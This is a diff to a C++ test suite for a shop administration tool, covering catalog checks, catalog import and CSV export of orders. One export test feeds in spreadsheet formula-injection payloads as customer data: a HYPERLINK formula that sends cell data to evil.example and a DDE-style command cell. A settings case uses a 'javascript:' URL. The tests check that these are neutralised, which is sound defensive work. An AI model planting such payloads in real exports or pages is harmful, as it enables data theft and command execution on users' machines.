@@ -88,7 +88,7 @@ TEST(AdminCheck, QuotesThatRunOnAreNamed) {
 TEST(AdminCheck, MoreRecordsThanItemNumbersReach) {
   ShopDir shop;
   std::string catalog;
-  for (int i = 0; i < 32768; ++i) catalog += "\"AB\",\"C\",\"1\"\r\n";
+  for (int i = 0; i < 32768; ++i) catalog += "\"AB" + std::to_string(i) + "\",\"C\",\"1\"\r\n";
   WriteShop(shop, catalog);
   CommandResult run = Admin(shop, {"check"});
   EXPECT_EQ(run.out,
@@ -143,6 +143,105 @@ TEST(AdminCheck, NamesTheSettingThatBreaksThePages) {
     CommandResult run = Admin(shop, {"check"});
     EXPECT_EQ(run.out, c.out) << c.ini;
     EXPECT_EQ(run.exit_code, 1) << c.ini;
+  }
+}
+
+// What passes the older checks but costs money or goods: each case one
+// catalog or bazaro.ini and the lines check must print for it.
+TEST(AdminCheck, CatchesWhatHurts) {
+  struct Case {
+    std::string ini;      // empty: kIni
+    std::string catalog;  // lines after a sound first record
+    std::string out;
+  };
+  const std::string sound = "\"AB-100\",\"WIDGET\",\"2.50\"";
+  auto ini_with = [](const std::string& home, const std::string& admin) {
+    return Lines({home, admin, "0-000-000-0000", "catalog.dat", "3", "Stock#", "Description", "Price", "0"});
+  };
+  const Case cases[] = {
+      {"", Lines({"\"CD-1\",\"A\",\"-5.00\""}),
+       "catalog.dat:2: price \"-5.00\" is below zero: a cart holding the item totals less\n"},
+      {"", Lines({"\"CD-1\",\"A\",\"0\"", "\"CD-2\",\"B\",\" 0.00 \""}),
+       "catalog.dat:2: price \"0\" is zero: the item is given away\n"
+       "catalog.dat:3: price \" 0.00 \" is zero: the item is given away\n"},
+      {"", Lines({"\"CD-1\",\"A\",\"12.5O\"", "\"CD-2\",\"B\",\"+7\"", "\"CD-3\",\"C\",\"1.2.3\""}),
+       "catalog.dat:2: price \"12.5O\" is not a plain number: it reads as 12.5\n"
+       "catalog.dat:3: price \"+7\" is not a plain number: it reads as 7\n"
+       "catalog.dat:4: price \"1.2.3\" is not a plain number: it reads as 1.2\n"},
+      {"", Lines({"\"CD-1\",\"A\",\"$3\""}), "catalog.dat:2: price \"$3\" does not start with a number: it reads as 0\n"},
+      // A stock number again, further down; a line of the wrong length does not count.
+      {"", Lines({"\"CD-1\",\"A\",\"1\"", "AB-100,B,2", "\"CD-1\",\"A\",\"1\"", "AB-100,X"}),
+       "catalog.dat:3: stock number \"AB-100\" stands on line 1 already\n"
+       "catalog.dat:4: stock number \"CD-1\" stands on line 2 already\n"
+       "catalog.dat:5: 2 items, FieldCount is 3\n"},
+      {"", Lines({"\"GH-1\",\"GARDEN HOSE 5/8\"\" \"\"KINK-FREE\"\"\",\"19.99\"", "\"GH-2\" x,\"HOSE\",\"1\""}),
+       "catalog.dat:2: field 2: a doubled quote ends the item at \"GARDEN HOSE 5/8\" and the rest is lost; "
+       "the catalog has no escape for a double quote, write ' instead\n"
+       "catalog.dat:3: field 1: \"x\" after the closing quote is passed over\n"},
+      {ini_with("\"www.shop.example\"", "admin@shop.example"), "",
+       "bazaro.ini:1: the home page URL \"www.shop.example\" is neither a path (/bazaro.htm) nor an http:// "
+       "or https:// URL: the Home Page links lead nowhere\n"},
+      {ini_with("javascript:alert(1)", "admin@shop.example"), "",
+       "bazaro.ini:1: the home page URL \"javascript:alert(1)\" is neither a path (/bazaro.htm) nor an http:// "
+       "or https:// URL: the Home Page links lead nowhere\n"},
+      {ini_with("\"http:///bazaro.htm\"", "admin.shop.example"), "",
+       "bazaro.ini:1: the home page URL \"http:///bazaro.htm\" is neither a path (/bazaro.htm) nor an http:// "
+       "or https:// URL: the Home Page links lead nowhere\n"
+       "bazaro.ini:2: the administrator's address \"admin.shop.example\" has no @: the error pages name no one "
+       "to write to\n"},
+  };
+  for (const Case& c : cases) {
+    ShopDir shop;
+    shop.Write("bazaro.ini", c.ini.empty() ? kIni : c.ini);
+    shop.Write("catalog.dat", Lines({sound}) + c.catalog);
+    CommandResult run = Admin(shop, {"check"});
+    size_t count = 0;
+    for (char ch : c.out) count += ch == '\n';
+    size_t records = 1;
+    for (char ch : c.catalog) records += ch == '\n';
+    std::string summary = "bazaro.ini, catalog.dat (" + std::to_string(records) +
+                          (records == 1 ? " record): " : " records): ") + std::to_string(count) +
+                          (count == 1 ? " problem\n" : " problems\n");
+    EXPECT_EQ(run.out, c.out + summary) << c.catalog << c.ini;
+    EXPECT_EQ(run.exit_code, 1) << c.catalog << c.ini;
+  }
+  // Sound forms of the same settings pass.
+  for (const char* home : {"/bazaro.htm", "\"https://shop.example/a?b=1,c=2\"", "HTTP://shop.example"}) {
+    ShopDir shop;
+    shop.Write("bazaro.ini", ini_with(home, "a@b"));
+    shop.Write("catalog.dat", Lines({sound, "\"CD-1\",\"HOSE 5/8 IN\",\" 0.01\"", "EF-2,X,3."}));
+    EXPECT_EQ(Admin(shop, {"check"}).out, "bazaro.ini, catalog.dat (3 records): no problems\n") << home;
+  }
+}
+
+// A comma outside quotes splits a setting: it is named on its own line,
+// and nothing later is read against the shifted items.
+TEST(AdminCheck, UnquotedCommaInTheSettingsIsNamedWhereItStands) {
+  struct Case {
+    std::string ini;
+    std::string out;
+  };
+  const Case cases[] = {
+      {Lines({"http://shop.example/?a=1,b=2", "admin@shop.example", "0-000-000-0000", "catalog.dat", "3", "Stock#",
+              "Description", "Price", "0"}),
+       "bazaro.ini:1: a comma outside double quotes splits the home page URL: every later setting reads as the "
+       "wrong one; put it in double quotes\nbazaro.ini (catalog not checked): 1 problem\n"},
+      {Lines({"/bazaro.htm", "admin@shop.example", "0-000-000-0000", "catalog.dat", "3", "Stock No., Part",
+              "Description", "Price", "0"}),
+       "bazaro.ini:6: a comma outside double quotes splits field name 1 of 3: every later setting reads as the "
+       "wrong one; put it in double quotes\nbazaro.ini (catalog not checked): 1 problem\n"},
+      {Lines({"/bazaro.htm", "admin@shop.example", "0-000-000-0000", "catalog.dat", "3", "Stock#", "Description",
+              "Price", "2", "VISA, Debit", "MC"}),
+       "bazaro.ini:10: a comma outside double quotes splits card type name 1 of 2: every later setting reads as "
+       "the wrong one; put it in double quotes\nbazaro.ini, catalog.dat (1 record): 1 problem\n"},
+  };
+  for (const Case& c : cases) {
+    ShopDir shop;
+    WriteShop(shop, Lines({"\"AB-100\",\"WIDGET\",\"2.50\""}));
+    shop.Write("bazaro.ini", c.ini);
+    CommandResult run = Admin(shop, {"check"});
+    EXPECT_EQ(run.out, c.out) << c.ini;
+    EXPECT_EQ(run.exit_code, 1);
   }
 }
 
@@ -238,6 +337,29 @@ TEST(AdminOrders, ListsEveryOrderWithoutItsCardNumber) {
   }
 }
 
+// A spreadsheet runs a cell that starts with =, +, -, @, TAB or CR as a
+// formula; such a cell gets a leading apostrophe, inside the quotes when it
+// needs them.
+TEST(AdminOrders, CsvCellsNeverStartAFormula) {
+  ShopDir shop;
+  OrderHeader h = Customer(shop, "=HYPERLINK(CONCAT(CHAR(104),\"ttp://evil.example/?\",A1),\"Click\")",
+                           "@SUM(1+9)*cmd|'/C calc'!A0", "");
+  h.city = "+1+1";
+  h.state = "-2+3";
+  WriteOrder(shop, "681020-1.ord", h, 1);
+  OrderHeader tab = Customer(shop, "\t=1+2", "a=b", "");
+  tab.city = "Albany, -NY";
+  WriteOrder(shop, "681020-2.ord", tab, 1);
+  CommandResult run = Admin(shop, {"orders", "--csv"});
+  // The order file stores a customer's double quote as an apostrophe.
+  EXPECT_EQ(run.out,
+            "order,date,name,company,city,state,items,total\r\n"
+            "681020-1.ord,03/07/2025,\"'=HYPERLINK(CONCAT(CHAR(104),'ttp://evil.example/?',A1),'Click')\","
+            "'@SUM(1+9)*cmd|'/C calc'!A0,'+1+1,'-2+3,1,\"1,000.00\"\r\n"
+            "681020-2.ord,03/07/2025,'\t=1+2,a=b,\"Albany, -NY\",NY,1,\"1,000.00\"\r\n");
+  EXPECT_EQ(run.exit_code, 0);
+}
+
 TEST(AdminOrders, ADamagedOrderIsNamedAndTheRestListed) {
   ShopDir shop;
   WriteOrder(shop, "681020-1.ord", Customer(shop, "Jane Roe", "", ""), 1);
@@ -254,6 +376,231 @@ TEST(AdminOrders, NoOrdersGiveTheHeadingOnly) {
   ShopDir shop;
   EXPECT_EQ(Admin(shop, {"orders", "--csv"}).out, "order,date,name,company,city,state,items,total\r\n");
   EXPECT_EQ(Admin(shop, {"orders"}).out, "ORDER  DATE  NAME  COMPANY  CITY  STATE  ITEMS  TOTAL\n");
+}
+
+// --- import-catalog ------------------------------------------------------
+
+// Runs import-catalog from the operator's own folder `desk`, where the CSV
+// lies, on the shop.
+CommandResult Import(const ShopDir& desk, const ShopDir& shop, std::vector<std::string> args) {
+  args.insert(args.begin(), {"-C", shop.path(), "import-catalog"});
+  return RunCommand(desk.path(), "bazaro-admin", args);
+}
+
+const std::string kImportIni = Lines({"/bazaro.htm", "admin@shop.example", "0-000-000-0000", "catalog.dat", "4",
+                                      "Stock No.", "Description", "Price", "Unit", "0"});
+
+// A spreadsheet's export of n goods, as one comes out of an office suite:
+// columns in its own order and letter case, one column the catalog does not
+// have, prices with a currency sign and thousands separators, commas and
+// doubled quotes inside quoted cells, CR LF line ends. Row i (1-based) is
+// stock number HW-<1000+i>.
+std::string SpreadsheetExport(int n) {
+  std::string csv = "Unit, description ,Supplier,STOCK NO.,Price\r\n";
+  for (int i = 1; i <= n; ++i) {
+    std::string stock = "hw-" + std::to_string(1000 + i);
+    std::string description = "\"Claw hammer, " + std::to_string(i) + " oz\"";
+    if (i % 50 == 7) description = "\"Garden hose 5/8\"\" \"\"kink-free\"\"\"";
+    std::string price = i % 3 == 0 ? "\"$1,0" + std::to_string(10 + i % 90) + ".63\"" : std::to_string(i) + ".25";
+    csv += "EA," + description + ",\"Acme, Inc.\"," + stock + "," + price + "\r\n";
+  }
+  return csv;
+}
+
+// The catalog line the export's row i becomes.
+std::string ImportedLine(int i) {
+  std::string description = "\"CLAW HAMMER, " + std::to_string(i) + " OZ\"";
+  if (i % 50 == 7) description = "GARDEN HOSE 5/8' 'KINK-FREE'";
+  std::string price = i % 3 == 0 ? "10" + std::to_string(10 + i % 90) + ".63" : std::to_string(i) + ".25";
+  return "HW-" + std::to_string(1000 + i) + "," + description + "," + price + ",EA\r\n";
+}
+
+TEST(AdminImportCatalog, ASpreadsheetExportBecomesACatalogThatPassesTheCheck) {
+  ShopDir desk;
+  ShopDir shop;
+  shop.Write("bazaro.ini", kImportIni);
+  // Today's catalog holds the first 150 goods; carts point into it.
+  std::string old_catalog;
+  for (int i = 1; i <= 150; ++i) old_catalog += ImportedLine(i);
+  shop.Write("catalog.dat", old_catalog);
+  // Line 180 is past today's end: it held nothing, so it may take anything.
+  shop.Write("681020.txt", Lines({"\"3\",\"2\"", "\"150\",\"1\"", "\"180\",\"1\""}));
+  desk.Write("goods.csv", SpreadsheetExport(200));
+
+  CommandResult dry = Import(desk, shop, {"goods.csv", "--dry-run"});
+  EXPECT_EQ(dry.exit_code, 0) << dry.out << dry.err;
+  EXPECT_EQ(shop.Read("catalog.dat"), old_catalog);
+  EXPECT_NE(dry.out.find("catalog.dat:151: new  HW-1151,\"CLAW HAMMER, 151 OZ\",151.25,EA\n"), std::string::npos);
+  EXPECT_NE(dry.out.find("would write catalog.dat: 200 records (0 changed, 50 added, 0 removed); nothing written"),
+            std::string::npos);
+
+  CommandResult run = Import(desk, shop, {"goods.csv"});
+  EXPECT_EQ(run.exit_code, 0) << run.out << run.err;
+  EXPECT_EQ(run.err, "");
+  std::string expected;
+  for (int i = 1; i <= 200; ++i) expected += ImportedLine(i);
+  EXPECT_EQ(shop.Read("catalog.dat"), expected);
+  EXPECT_NE(run.out.find("goods.csv:1: column 3 (Supplier) is no field of the catalog: left out\n"),
+            std::string::npos);
+  EXPECT_NE(run.out.find("goods.csv:8: column 2 (description): a double quote stored as ' (the catalog has no way "
+                         "to hold one)\n"),
+            std::string::npos);
+  EXPECT_NE(run.out.find("wrote catalog.dat: 200 records (0 changed, 50 added, 0 removed)\n"), std::string::npos);
+  EXPECT_EQ(Admin(shop, {"check"}).out, "bazaro.ini, catalog.dat (200 records): no problems\n");
+  EXPECT_EQ(shop.List(), (std::vector<std::string>{"681020.txt", "bazaro.ini", "catalog.dat"}));
+
+  // The carts' goods are where they were: the cart page shows them.
+  std::string cart = Get(shop, "cartshow").out;
+  for (const char* stock : {"HW-1003", "HW-1150", "HW-1180"}) EXPECT_NE(cart.find(stock), std::string::npos) << cart;
+}
+
+TEST(AdminImportCatalog, RefusesToMoveGoodsACartPointsTo) {
+  ShopDir desk;
+  ShopDir shop;
+  shop.Write("bazaro.ini", kImportIni);
+  const std::string old_catalog = ImportedLine(1) + ImportedLine(2) + ImportedLine(3);
+  shop.Write("catalog.dat", old_catalog);
+  shop.Write("681020.txt", Lines({"\"2\",\"1\"", "\"3\",\"4\""}));
+  shop.Write("1020.txt", Lines({"\"1\",\"1\""}));
+  // Row 1 deleted: every later line moves up.
+  std::string csv = SpreadsheetExport(3);
+  csv.erase(csv.find("EA,\"Claw hammer, 1 oz\""), csv.find("\r\n", csv.find("hw-1001")) + 2 -
+                                                        csv.find("EA,\"Claw hammer, 1 oz\""));
+  desk.Write("goods.csv", csv);
+
+  const std::string refused =
+      "1020.txt: item 1 holds \"HW-1001\", now \"HW-1002\"\n"
+      "681020.txt: item 2 holds \"HW-1002\", now \"HW-1003\"\n"
+      "681020.txt: item 3 holds \"HW-1003\", now no line\n"
+      "import-catalog: 2 carts point to lines whose stock number changes\n"
+      "import-catalog: nothing written; --force writes the catalog all the same\n";
+  for (const std::vector<std::string>& args : std::vector<std::vector<std::string>>{{"goods.csv"},
+                                                                                    {"goods.csv", "--dry-run"}}) {
+    CommandResult run = Import(desk, shop, args);
+    EXPECT_EQ(run.out, "goods.csv:1: column 3 (Supplier) is no field of the catalog: left out\n" + refused);
+    EXPECT_EQ(run.exit_code, 1);
+    EXPECT_EQ(shop.Read("catalog.dat"), old_catalog);
+  }
+  CommandResult forced = Import(desk, shop, {"--force", "goods.csv"});
+  EXPECT_EQ(forced.exit_code, 0);
+  EXPECT_NE(forced.out.find("wrote catalog.dat: 2 records (2 changed, 0 added, 1 removed)"), std::string::npos);
+  EXPECT_EQ(shop.Read("catalog.dat"), ImportedLine(2) + ImportedLine(3));
+}
+
+// What else an export may hold: a UTF-8 byte order mark, bare LF line
+// ends, a cell holding a line end (the rows after it keep their own CSV
+// line numbers in the report), empty rows, no line end at the end.
+TEST(AdminImportCatalog, ReadsTheFormsAnExportTakes) {
+  ShopDir desk;
+  ShopDir shop;
+  shop.Write("bazaro.ini", kImportIni);
+  desk.Write("goods.csv",
+             "\xEF\xBB\xBFStock No.,Description,Price,Unit\n"
+             "a-1,\"two\r\nlines\",\" $7 \",\n"
+             ",,,\n"
+             "a-2,\"\"\"QUOTED\"\"\", 3.5 ,\"BOX, 10\"\n"
+             "a-3,x,\"1,234,567.891\",EA");
+  CommandResult run = Import(desk, shop, {"goods.csv"});
+  EXPECT_EQ(run.out,
+            "goods.csv:2: column 2 (Description): a line end stored as a blank (a catalog record is one line)\n"
+            "goods.csv:5: column 2 (Description): a double quote stored as ' (the catalog has no way to hold one)\n"
+            "goods.csv: 1 empty row left out\n"
+            "wrote catalog.dat: 3 records (0 changed, 3 added, 0 removed)\n");
+  EXPECT_EQ(run.exit_code, 0);
+  EXPECT_EQ(shop.Read("catalog.dat"),
+            "A-1,TWO LINES,7,\"\"\r\nA-2,'QUOTED',3.5,\"BOX, 10\"\r\nA-3,X,1234567.891,EA\r\n");
+  EXPECT_EQ(Admin(shop, {"check"}).out, "bazaro.ini, catalog.dat (3 records): no problems\n");
+}
+
+// Fields 1 and 2 are upper-cased in the shop's character set, and an
+// export in another one is refused rather than stored garbled.
+TEST(AdminImportCatalog, UpperCasesInTheShopsCharacterSet) {
+  struct Case {
+    std::string conf;  // bazaro.conf, none when empty
+    std::string csv_row;
+    std::string out;
+    std::string catalog;  // empty: none written
+  };
+  const Case cases[] = {
+      {"", "a-1,caf\xe9 cr\xe8me,2,EA", "wrote catalog.dat: 1 record (0 changed, 1 added, 0 removed)\n",
+       "A-1,CAF\xc9 CR\xc8ME,2,EA\r\n"},
+      {"charset = utf-8\n", "a-1,caf\xc3\xa9 stra\xc3\x9f" "e,2,EA",
+       "wrote catalog.dat: 1 record (0 changed, 1 added, 0 removed)\n", "A-1,CAF\xc3\x89 STRA\xc3\x9f" "E,2,EA\r\n"},
+      {"charset = utf-8\n", "a-1,caf\xe9,2,EA",
+       "goods.csv:2: column 2 (Description): \"caf\xe9\" is no well-formed utf-8, the shop's character set "
+       "(bazaro.conf)\nimport-catalog: nothing written\n",
+       ""},
+  };
+  for (const Case& c : cases) {
+    ShopDir desk;
+    ShopDir shop;
+    shop.Write("bazaro.ini", kImportIni);
+    if (!c.conf.empty()) shop.Write("bazaro.conf", c.conf);
+    desk.Write("goods.csv", "Stock No.,Description,Price,Unit\n" + c.csv_row + "\n");
+    CommandResult run = Import(desk, shop, {"goods.csv"});
+    EXPECT_EQ(run.out, c.out) << c.csv_row;
+    EXPECT_EQ(run.exit_code, c.catalog.empty() ? 1 : 0);
+    if (c.catalog.empty()) {
+      EXPECT_FALSE(shop.Exists("catalog.dat"));
+    } else {
+      EXPECT_EQ(shop.Read("catalog.dat"), c.catalog);
+      EXPECT_EQ(Admin(shop, {"check"}).exit_code, 0) << Admin(shop, {"check"}).out;
+    }
+  }
+}
+
+// Rows that cannot become catalog lines are all named by line and column,
+// and nothing is written.
+TEST(AdminImportCatalog, NamesEveryRowItCannotConvertAndWritesNothing) {
+  struct Case {
+    std::string csv;
+    std::string out;
+  };
+  const std::string head = "Stock No.,Description,Price,Unit\n";
+  const Case cases[] = {
+      {head + "A-1,X,-5,EA\nA-2,Y,0,EA\nA-3,Z,\"1,5\",EA\nA-4,Q,12.5O,EA\nA-5,R,\"$1,0000.00\",EA\nA-6\n"
+              "a-1,S,1,EA\n",
+       "goods.csv:2: column 3 (Price): \"-5\" is below zero: a price must be above zero\n"
+       "goods.csv:3: column 3 (Price): \"0\" is zero: a price must be above zero\n"
+       "goods.csv:4: column 3 (Price): \"1,5\" is not a price\n"
+       "goods.csv:5: column 3 (Price): \"12.5O\" is not a price\n"
+       "goods.csv:6: column 3 (Price): \"$1,0000.00\" is not a price\n"
+       "goods.csv:7: column 2 (Description): missing: the row has 1 column\n"
+       "goods.csv:7: column 3 (Price): missing: the row has 1 column\n"
+       "goods.csv:7: column 4 (Unit): missing: the row has 1 column\n"
+       "goods.csv:8: column 1 (Stock No.): stock number \"A-1\" stands on line 2 already\n"
+       "import-catalog: nothing written\n"},
+      {"Stock No.,Description,Unit,Description\nA-1,X,EA,Y\n",
+       "goods.csv:1: column 4 (Description): a second column headed \"Description\", as column 2 is\n"
+       "goods.csv:1: no column is headed \"Price\", field 3 of the catalog in bazaro.ini\n"
+       "import-catalog: nothing written\n"},
+      {head + "A-1,\"X\"x,1,EA\nA-2,\"open,2,EA\n",
+       "goods.csv:2: column 2 (Description): \"x\" stands after the closing double quote\n"
+       "goods.csv:3: column 2 (Description): the double quote that opens the field is never closed\n"
+       "import-catalog: nothing written\n"},
+      {head, "goods.csv:1: no rows below the header\nimport-catalog: nothing written\n"},
+      {"", "goods.csv:1: no header row: the file is empty\nimport-catalog: nothing written\n"},
+  };
+  for (const Case& c : cases) {
+    ShopDir desk;
+    ShopDir shop;
+    shop.Write("bazaro.ini", kImportIni);
+    shop.Write("catalog.dat", ImportedLine(1));
+    desk.Write("goods.csv", c.csv);
+    CommandResult run = Import(desk, shop, {"goods.csv"});
+    EXPECT_EQ(run.out, c.out) << c.csv;
+    EXPECT_EQ(run.exit_code, 1) << c.csv;
+    EXPECT_EQ(shop.Read("catalog.dat"), ImportedLine(1));
+  }
+  ShopDir desk;
+  ShopDir shop;
+  shop.Write("bazaro.ini", kImportIni);
+  CommandResult missing = Import(desk, shop, {"nothere.csv"});
+  EXPECT_EQ(missing.exit_code, 2);
+  EXPECT_NE(missing.err.find("nothere.csv"), std::string::npos);
+  EXPECT_EQ(Import(desk, shop, {}).exit_code, 2);
+  EXPECT_EQ(Import(desk, shop, {"a.csv", "b.csv"}).exit_code, 2);
+  EXPECT_FALSE(shop.Exists("catalog.dat"));
 }
 
 // --- sweep ---------------------------------------------------------------
